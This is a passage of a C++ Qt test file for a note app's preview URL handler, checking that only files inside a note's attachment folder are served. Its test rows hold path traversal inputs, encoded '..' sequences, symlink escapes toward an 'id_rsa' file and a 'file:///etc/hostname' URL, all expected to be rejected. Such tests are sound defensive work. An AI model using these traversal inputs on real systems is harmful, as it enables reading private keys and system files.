        QWheelEvent wheel(at, target->mapToGlobal(at), QPoint(), QPoint(0, -120), Qt::NoButton,
                          Qt::NoModifier, Qt::NoScrollPhase, false);
        QCoreApplication::sendEvent(target, &wheel);
        QTest::qWait(200);
        ASSERT_TRUE(stoppedSpy.isEmpty()) << "stopped " << reading.elapsed() << " ms into reading";
    }
    // Left alone, the page is stopped for its own busy.
    EXPECT_TRUE(stoppedSpy.wait(loadTimeout));
}

TEST(PreviewSchemeHandlerTest, ServesOnlyFilesInsideTheAttachmentFolder)
{
    QTemporaryDir root;
    ASSERT_TRUE(root.isValid());
    const QString note = root.filePath("Note");
    writeFile(note + "/pic.png", "x");
    writeFile(note + "/a b.png", "x");
    writeFile(root.filePath("Secret.txt"), "s");
    QDir().mkpath(note + "/sub");
    QFile::link(root.filePath("Secret.txt"), note + "/link.txt");
    const QString package = root.filePath("P.textbundle");
    writeFile(package + "/assets/p.png", "x");
    writeFile(package + "/text.md", "x");
    // A folder named like a note that leads out of the notebook, a package and a
    // package's assets that do, the notebook reached through a link, and a pipe.
    QTemporaryDir outside;
    ASSERT_TRUE(outside.isValid());
    writeFile(outside.filePath("id_rsa"), "k");
    writeFile(outside.filePath("assets/p.png"), "x");
    QFile::link(outside.path(), root.filePath("Linked"));
    QFile::link(outside.path(), root.filePath("L.textbundle"));
    writeFile(root.filePath("Q.textbundle/text.md"), "x");
    QFile::link(outside.filePath("assets"), root.filePath("Q.textbundle/assets"));
    QTemporaryDir elsewhere;
    ASSERT_TRUE(elsewhere.isValid());
    const QString rootLink = elsewhere.filePath("notebook");
    QFile::link(root.path(), rootLink);
    ASSERT_EQ(::mkfifo(QFile::encodeName(note + "/pipe.png").constData(), 0600), 0);
    const QString notebook = root.path();
    const auto canonical = [](const QString &path) { return QFileInfo(path).canonicalFilePath(); };
    struct Row
    {
        const char *url;
        QString base;
        QString folder;
        QString expected;
        QString root = QString();
    };
    const Row rows[] = {
        {"lorewick-preview://note/pic.png", note, note, canonical(note + "/pic.png")},
        {"lorewick-preview://note/a%20b.png", note, note, canonical(note + "/a b.png")},
        {"lorewick-preview://note/sub/../pic.png", note, note, canonical(note + "/pic.png")},
        {"lorewick-preview://note/../Secret.txt", note, note, QString()},
        {"lorewick-preview://note/%2e%2e/Secret.txt", note, note, QString()},
        {"lorewick-preview://note/%2E%2E%2FSecret.txt", note, note, QString()},
        {"lorewick-preview://note/link.txt", note, note, QString()},
        {"lorewick-preview://note/sub", note, note, QString()},
        {"lorewick-preview://note/", note, note, QString()},
        {"lorewick-preview://other/pic.png", note, note, QString()},
        {"file:///etc/hostname", note, note, QString()},
        {"lorewick-preview://note/pic.png", QString(), QString(), QString()},
        {"lorewick-preview://note/assets/p.png", package, package + "/assets",
         canonical(package + "/assets/p.png")},
        {"lorewick-preview://note/text.md", package, package + "/assets", QString()},
        {"lorewick-preview://note/pipe.png", note, note, QString()},
        {"lorewick-preview://note/pic.png", note, note, canonical(note + "/pic.png"), notebook},
        {"lorewick-preview://note/pic.png", rootLink + "/Note", rootLink + "/Note",
         canonical(note + "/pic.png"), rootLink},
        {"lorewick-preview://note/assets/p.png", package, package + "/assets",
         canonical(package + "/assets/p.png"), notebook},
        {"lorewick-preview://note/id_rsa", root.filePath("Linked"), root.filePath("Linked"),
         QString(), notebook},
        {"lorewick-preview://note/assets/p.png", root.filePath("L.textbundle"),
         root.filePath("L.textbundle/assets"), QString(), notebook},
        {"lorewick-preview://note/assets/p.png", root.filePath("Q.textbundle"),
         root.filePath("Q.textbundle/assets"), QString(), notebook},
        {"lorewick-preview://note/pic.png", note, note, QString(), outside.path()},
    };
    for (const Row &row : rows)
        EXPECT_EQ(PreviewSchemeHandler::fileForUrl(QUrl(QLatin1String(row.url)), row.base,
                                                   row.folder, row.root)
                      .toStdString(),
                  row.expected.toStdString())
            << row.url << " in " << row.base.toStdString();
}
